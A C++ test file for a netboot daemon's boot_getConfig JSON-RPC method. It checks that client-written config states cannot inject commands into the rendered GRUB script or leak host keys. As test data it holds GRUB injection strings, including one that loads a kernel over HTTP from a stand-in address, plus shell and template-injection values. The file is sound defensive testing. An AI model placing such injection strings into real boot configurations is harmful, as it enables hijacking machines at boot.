// A client made a netboot client with an action request through JSON-RPC gets its boot
// configuration from boot_getConfig, rendered from the shipped main GRUB template; what a client
// writes into its own config states stays data in it.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <string_view>
#include <vector>

#include "common/testing/temp_dir.hpp"
#include "tests/daemon_fixture.hpp"

namespace {

using kelm::types::List;
using kelm::types::Map;
using kelm::types::Value;
using ::testing::HasSubstr;
namespace fs = std::filesystem;

constexpr std::string_view kBootClientKey = "00112233445566778899aabbccddeeff";

class BootDaemonTest : public vozarerid::e2e::DepotDaemonTest {
 protected:
  void SetUp() override {
    DepotDaemonTest::SetUp();
    if (IsSkipped()) return;
    // The daemon's fixed paths lie below this root; the process information stays reachable.
    root_ = dir_.path() / "root";
    fs::create_directories(root_);
    for (const char* shared : {"tmp", "proc", "sys", "dev"}) fs::create_directory_symlink(fs::path("/") / shared, root_ / shared);
    fixed_path_root_ = root_.string();
    kelm::testing::write_file(root_ / "usr/share/vozarerid/grub.cfg",
                              kelm::testing::read_file(fs::path(vozarerid::e2e::env_or_empty("VOZARERID_SOURCE_DIR")) / "data/grub/grub.cfg"));
    kelm::testing::write_file(root_ / "tftpboot/kelm/kelm-linux-bootimage/grub.cfg",
                              "menuentry \"Install {{ product.id }} on %hostname%\" {\n"
                              "\tlinux /kelm/kelm-linux-bootimage/vmlinuz {{ kelm_linux_bootimage.cmdline() }}\n"
                              "}\n");
  }

  // The whole JSON-RPC answer: a result or an error.
  Map answer(const std::string& method, List params, const std::string& credentials = "adminuser:admin-secret") {
    const std::string body = kelm::types::json_encode(
        Value(Map{{"jsonrpc", "2.0"}, {"id", 1}, {"method", method}, {"params", std::move(params)}}));
    const auto output = kelm::system::execute(
        {"curl", "-sS", "--cacert", (dir_.path() / "ssl" / "ca-cert.pem").string(), "-u", credentials,
         "-H", "Content-Type: application/json", "--data-binary", body,
         fmt::format("https://localhost:{}/rpc", port_)},
        kelm::system::AllowedExitCodes::any(), kelm::system::Seconds(60));
    EXPECT_EQ(output.exit_code, 0) << output.standard_error;
    return kelm::types::json_decode(output.standard_output).as_map();
  }

  Value rpc(const std::string& method, List params, const std::string& credentials = "adminuser:admin-secret") {
    const Map full = answer(method, std::move(params), credentials);
    const Value* error = full.find("error");
    EXPECT_TRUE(error == nullptr || error->is_null()) << kelm::types::json_encode(Value(full)) << log();
    const Value* result = full.find("result");
    return result != nullptr ? *result : Value();
  }

  // The exit code of grub-script-check on `grub`, with its output on failure.
  int grub_script_check(const std::string& grub) {
    if (!fs::exists("/usr/bin/grub-script-check")) {
      ADD_FAILURE() << "grub-script-check is missing (scripts/install-deps)";
      return -1;
    }
    kelm::testing::write_file(dir_.path() / "boot.cfg", grub);
    const auto check = kelm::system::execute({"grub-script-check", (dir_.path() / "boot.cfg").string()},
                                             kelm::system::AllowedExitCodes::any(), kelm::system::Seconds(60));
    EXPECT_EQ(check.exit_code, 0) << check.standard_output << check.standard_error << grub;
    return check.exit_code;
  }

  // The configuration server as the boot's depot, the client pc1 (with `client` fields besides
  // its id and key) and the netboot product "debian" on the depot, asked for setup on the client.
  void add_netboot_client(Map client) {
    rpc("host_insertObject", {Map{{"type", "KelmConfigserver"}, {"id", "cs.example.org"}, {"ipAddress", "10.0.0.1"}}});
    rpc("config_createUnicode", {"clientconfig.depot.id", "", List{}, List{"cs.example.org"}, true, false});
    client["type"] = "KelmClient";
    client["id"] = "pc1.example.org";
    client["kelmHostKey"] = std::string(kBootClientKey);
    rpc("host_insertObject", {Value(std::move(client))});
    rpc("product_insertObject",
        {Map{{"type", "NetbootProduct"}, {"id", "debian"}, {"productVersion", "12"}, {"packageVersion", "1"}}});
    rpc("productOnDepot_insertObject", {Map{{"type", "ProductOnDepot"},
                                            {"productId", "debian"},
                                            {"productType", "NetbootProduct"},
                                            {"productVersion", "12"},
                                            {"packageVersion", "1"},
                                            {"depotId", "cs.example.org"}}});
    rpc("productOnClient_insertObject", {Map{{"type", "ProductOnClient"},
                                             {"productId", "debian"},
                                             {"productType", "NetbootProduct"},
                                             {"clientId", "pc1.example.org"},
                                             {"actionRequest", "setup"}}});
  }

  fs::path root_;
};

TEST_F(BootDaemonTest, NetbootClientGetsItsGrubConfiguration) {
  start_daemon({"--mysql-internal-url", mysql_url()});
  ASSERT_TRUE(wait_for_workers());
  // No setup step makes the configuration server's own host yet: it is the boot's depot.
  add_netboot_client(Map{{"hardwareAddress", "00:11:22:33:44:55"}});

  const Value answer = rpc("boot_getConfig", {Value("x64"), Value("UEFI"), Value(), Value("TFTP"), Value(), Value(),
                                              Value(), Value(), Value("00-11-22-33-44-55"), Value("FILE_LOAD")});
  ASSERT_TRUE(answer.is_map()) << log();
  const Map& config = answer.as_map();
  EXPECT_EQ(config.find("depot_id")->as_string(), "cs.example.org");
  EXPECT_EQ(config.find("client_id")->as_string(), "pc1.example.org");
  EXPECT_EQ(config.find("product_id")->as_string(), "debian");
  EXPECT_EQ(config.find("pxe_boot_server")->as_string(), "10.0.0.1");
  EXPECT_EQ(config.find("pxe_boot_filename")->as_string(), "kelm/loader/kelm-netboot.x64.efi");
  // The daemon's set-up made the default configs, whose command-line parameters come in between.
  const std::string grub = config.find("grub_config")->as_string();
  EXPECT_THAT(grub, HasSubstr("menuentry \"Install debian on pc1\" {\n\tlinux /kelm/kelm-linux-bootimage/vmlinuz "));
  EXPECT_THAT(grub, HasSubstr(" host_id=pc1.example.org hn=pc1 dn=example.org macaddress=00:11:22:33:44:55 product=debian "));
  EXPECT_THAT(grub, HasSubstr(" pckey=" + std::string(kBootClientKey) + "\n}\n"));
  // The loader has read its configuration: the action is taken.
  const Value actions = rpc("productOnClient_getObjects", {List{}, Map{{"clientId", "pc1.example.org"}}});
  ASSERT_EQ(actions.as_list().size(), 1U);
  EXPECT_EQ(actions.as_list().front().as_map().find("actionRequest")->as_string(), "none");
  EXPECT_EQ(actions.as_list().front().as_map().find("actionProgress")->as_string(), "pxe boot configuration read");
  // The host key never reaches the log.
  EXPECT_THAT(log(), ::testing::Not(HasSubstr(std::string(kBootClientKey))));
}

// A client may write its own config states: what it writes is data in its GRUB configuration,
// which renders nothing of it, reaches no host key and stays a valid script.
TEST_F(BootDaemonTest, ClientOwnConfigStatesAreDataInItsGrubConfiguration) {
  constexpr std::string_view kServerKey = "fedcba9876543210fedcba9876543210";
  start_daemon({"--mysql-internal-url", mysql_url()});
  ASSERT_TRUE(wait_for_workers());
  rpc("host_insertObject", {Map{{"type", "KelmConfigserver"},
                                {"id", "cs.example.org"},
                                {"ipAddress", "10.0.0.1"},
                                {"kelmHostKey", std::string(kServerKey)}}});
  rpc("config_createUnicode", {"clientconfig.depot.id", "", List{}, List{"cs.example.org"}, true, false});
  rpc("config_createUnicode", {"netboot.grub.menu_entries", "", List{}, List{}, true, true});
  rpc("host_insertObject", {Map{{"type", "KelmClient"},
                                {"id", "pc1.example.org"},
                                {"hardwareAddress", "00:11:22:33:44:55"},
                                {"kelmHostKey", std::string(kBootClientKey)}}});
  const std::string client = "pc1.example.org:" + std::string(kBootClientKey);
  for (const char* config : {"netboot.grub.menu_entries", "netboot.grub.timeout"}) {
    rpc("configState_updateObjects",
        {List{Map{{"type", "ConfigState"},
                  {"configId", config},
                  {"objectId", "pc1.example.org"},
                  {"values", List{"{{ depot.kelmHostKey }}\" } $(x)"}}}}},
        client);
  }
  const Value stored = rpc("configState_getValues", {List{"netboot.grub.menu_entries"}, List{"pc1.example.org"}, false},
                           client);
  ASSERT_THAT(kelm::types::json_encode(stored), HasSubstr("depot.kelmHostKey")) << "the client's own write was refused";

  const Value answer = rpc("boot_getConfig", {Value(), Value(), Value(), Value(), Value(), Value(),
                                              Value("pc1.example.org"), Value(), Value(), Value()});
  ASSERT_TRUE(answer.is_map()) << log();
  const std::string grub = answer.as_map().find("grub_config")->as_string();
  EXPECT_THAT(grub, ::testing::Not(HasSubstr(std::string(kServerKey))));
  EXPECT_THAT(grub, HasSubstr("set timeout=\"{{ depot.kelmHostKey }}\\\" } \\$(x)\"\n"));
  grub_script_check(grub);
}

// The commands of a GRUB script: the first word of each statement, read with GRUB's quoting and
// escapes, so that a command smuggled into a word or a quoted string would show as one.
std::vector<std::string> grub_commands(std::string_view script) {
  std::vector<std::string> commands;
  std::string word;
  bool in_word = false;
  bool statement_start = true;
  char quote = 0;
  const auto end_word = [&] {
    if (in_word && statement_start) {
      commands.push_back(word);
      statement_start = false;
    }
    word.clear();
    in_word = false;
  };
  for (std::size_t i = 0; i < script.size(); ++i) {
    const char c = script[i];
    if (quote == '\'') {
      if (c == '\'') {
        quote = 0;
      } else {
        word += c;
      }
    } else if (quote == '"') {
      if (c == '\\' && i + 1 < script.size()) {
        word += script[++i];
      } else if (c == '"') {
        quote = 0;
      } else {
        word += c;
      }
    } else if (c == '\\' && i + 1 < script.size()) {
      word += script[++i];
      in_word = true;
    } else if (c == '\'' || c == '"') {
      quote = c;
      in_word = true;
    } else if (c == '#' && !in_word) {
      while (i + 1 < script.size() && script[i + 1] != '\n') ++i;
    } else if (c == ' ' || c == '\t') {
      end_word();
    } else if (c == '\n' || c == ';' || c == '&' || c == '|') {
      end_word();
      statement_start = true;
    } else {
      word += c;
      in_word = true;
    }
  }
  end_word();
  return commands;
}

// A client may store states of configs that do not exist, and their ids name kernel parameters:
// whatever ids and values it picks, its GRUB configuration holds the template's commands only and
// stays a valid script, and the well-formed parameters stay on the command line.
TEST_F(BootDaemonTest, HostileConfigIdsAndValuesStayOutOfTheGrubScript) {
  kelm::testing::write_file(
      root_ / "tftpboot/kelm/kelm-linux-bootimage/grub.cfg",
      "menuentry \"Install {{ product.id }} on %hostname%\" {\n"
      "\tlinux /kelm/kelm-linux-bootimage/vmlinuz {{ kelm_linux_bootimage.cmdline() }} "
      "{{ config_states.cmdline('netboot.x.*', remove_prefix='netboot.x.') }}\n"
      "\techo '{{ config_states['netboot.x.note'] }}' \"{{ config_states['netboot.x.note'] }}\" "
      "{{ config_states['netboot.x.note'] }}\n"
      "\techo '{{ kelm_linux_bootimage.cmdline() }}'\n"
      "}\n");
  start_daemon({"--mysql-internal-url", mysql_url()});
  ASSERT_TRUE(wait_for_workers());
  add_netboot_client(Map{});
  const std::string client = "pc1.example.org:" + std::string(kBootClientKey);
  const auto write_state = [&](const std::string& config_id, List values) {
    return answer("configState_updateObjects",
                  {List{Map{{"type", "ConfigState"},
                            {"configId", config_id},
                            {"objectId", "pc1.example.org"},
                            {"values", std::move(values)}}}},
                  client);
  };
  write_state("netboot.x.lang", List{"de"});
  write_state("netboot.x.note", List{"'; linux (http,198.51.100.1)/evil ; echo '\" ; linux /evil ; echo \""});
  const List hostile_values{"; linux (http,198.51.100.1)/evil ; echo", "x\" ; linux /evil ; echo \"", "'", "$(x)",
                            "${root}", "\\", "}", "a b"};
  for (const char* config_id : {"netboot.linux-bootimage.cmdline.v", "netboot.x.v"}) {
    rpc("configState_updateObjects", {List{Map{{"type", "ConfigState"},
                                               {"configId", config_id},
                                               {"objectId", "pc1.example.org"},
                                               {"values", hostile_values}}}},
        client);
  }
  const std::vector<std::string> expected_commands{"set",  "set", "menuentry", "linux", "echo",
                                                   "echo", "}",   "menuentry", "exit",  "}"};
  // The ids add up: the last configuration holds them all. Ids with blanks may be refused by the
  // store; the others are the client's to write.
  for (const std::string suffix : {"q{}", "a\"", "b\"", "c\"", "x;y", "s$x", "b\\", "}", "'", "e\\\"", "sp ace",
                                   "nl\n", "n\nl"}) {
    for (const std::string prefix : {"netboot.linux-bootimage.cmdline.", "netboot.x."}) {
      const Map written = write_state(prefix + suffix, hostile_values);
      const Value* error = written.find("error");
      if (suffix.find_first_of(" \n") == std::string::npos) {
        EXPECT_TRUE(error == nullptr || error->is_null())
            << prefix + suffix << kelm::types::json_encode(Value(written));
      }
    }
    const Value config = rpc("boot_getConfig", {Value(), Value(), Value(), Value(), Value(), Value(),
                                                Value("pc1.example.org"), Value(), Value(), Value()});
    ASSERT_TRUE(config.is_map()) << suffix << log();
    const std::string grub = config.as_map().find("grub_config")->as_string();
    EXPECT_EQ(grub_script_check(grub), 0) << suffix;
    EXPECT_EQ(grub_commands(grub), expected_commands) << suffix << "\n" << grub;
    EXPECT_THAT(grub, HasSubstr(" pckey=" + std::string(kBootClientKey) + " ")) << suffix;
    EXPECT_THAT(grub, HasSubstr(" lang=de")) << suffix;
  }
  EXPECT_THAT(log(), HasSubstr("Kernel parameter 'q{}' is left out of the command line"));
}

}  // namespace
